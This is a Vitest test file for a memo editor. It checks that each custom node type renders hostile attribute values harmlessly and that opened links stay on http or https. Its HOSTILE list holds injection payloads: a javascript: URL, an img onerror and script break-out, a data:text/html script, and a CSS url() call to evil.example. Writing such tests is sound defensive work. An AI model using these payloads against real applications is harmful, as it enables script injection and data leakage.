import { afterEach, expect, test, vi } from 'vitest'
import { openTestContainer } from '../testing/testContainer.ts'
import { openMemo } from '../testing/testMemo.ts'

openTestContainer({ _name: 'memo' })
afterEach(() => {
  document.body.replaceChildren()
  vi.restoreAllMocks()
})

const TYPES =
  `image imageUpload fileCard video audioBlot customBlot memoBlot memoLinkBlot mailBlot flowBlot sopBlot
  surveyBlot messageLinkBlot subpageIndex`.split(/\s+/)

/** Anybody who can write in the memo can store these. */
const HOSTILE = [
  'javascript:run()',
  '"><img src=x: onerror=run()><script>run()</script>',
  'data:text/html,<script>opener.run()</script>',
  'x") ; background: url("https://evil.example/?',
]

test.each(TYPES)('%s runs nothing and leads nowhere, whatever its attributes hold', async type => {
  const run = vi.fn()
  Object.assign(window, { run })
  vi.spyOn(console, 'warn').mockImplementation(() => {})
  const opened = vi.spyOn(window, 'open').mockReturnValue(null)
  const memo = openMemo()
  const names = Object.keys(memo.schema.nodes[type].spec.attrs ?? {})
  for (const value of HOSTILE) {
    const attrs = Object.fromEntries(names.map(name => [name, value]))
    memo.commands.setContent([{ type, attrs }, { type: 'paragraph' }])
    for (const element of memo.view.dom.querySelectorAll<HTMLElement>('a, button, img, div')) element.click()
    const page = document.body.appendChild(document.createElement('div'))
    page.innerHTML = memo.getHTML()
    for (const link of page.querySelectorAll<HTMLAnchorElement>('a[href]'))
      expect(link.protocol).toMatch(/^(https?|memo|blob):$/)
    expect(page.querySelector('script, [onerror]')).toBeNull()
  }
  await new Promise(requestAnimationFrame)
  expect(run).not.toHaveBeenCalled()
  for (const [address] of opened.mock.calls) expect(String(address)).toMatch(/^https?:/)
})
